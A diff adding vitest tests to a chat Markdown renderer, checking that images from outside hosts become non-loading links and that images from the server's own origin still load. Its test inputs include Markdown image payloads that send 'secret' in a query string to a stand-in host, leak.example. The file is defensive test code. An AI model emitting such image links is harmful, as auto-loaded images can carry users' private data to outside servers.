@@ -1,5 +1,6 @@
 import { beforeAll, describe, expect, it } from 'vitest'
 import { codeTextWithoutNumbers, splitHighlighted } from './codeLines'
+import { serverOrigin } from '@/config'
 import { createIncrementalRenderer, prepareMarkdown, renderMarkdown, splitStableBlocks } from './index'
 
 // TeX and the code languages load on demand; these cases draw with them in.
@@ -53,6 +54,26 @@ describe('chat Markdown', () => {
 
   it('keeps highlighter spans balanced across line breaks', () => {
     expect(splitHighlighted('<span class="c">a\nb</span>c\n<span class="k">d</span>')).toEqual(['<span class="c">a</span>', '<span class="c">b</span>c', '<span class="k">d</span>'])
+  })
+})
+
+describe('pictures', () => {
+  const outside = [
+    ['an outside host', '![x](http://leak.example/q?text=secret)', 'http://leak.example/q?text=secret', 'x'],
+    ['an outside host without alt text', '![](https://cdn.example/a.png)', 'https://cdn.example/a.png', 'https://cdn.example/a.png'],
+    ['a reference', '![y][r]\n\n[r]: https://leak.example/p.png', 'https://leak.example/p.png', 'y'],
+  ]
+  it.each(outside)('from %s are links, not requests', (_what, src, href, label) => {
+    const d = dom(renderMarkdown(src))
+    expect(d.querySelector('img')).toBeNull()
+    const a = d.querySelector('a')!
+    expect([a.getAttribute('href'), a.textContent, a.getAttribute('rel')]).toEqual([href, label, 'noopener'])
+  })
+
+  it('from the server’s own origin load', () => {
+    const own = `${serverOrigin()}/api/file/download?id=1`
+    const img = dom(renderMarkdown(`![图](${own})`)).querySelector('img')!
+    expect([img.getAttribute('src'), img.getAttribute('alt')]).toEqual([own, '图'])
   })
 })
 
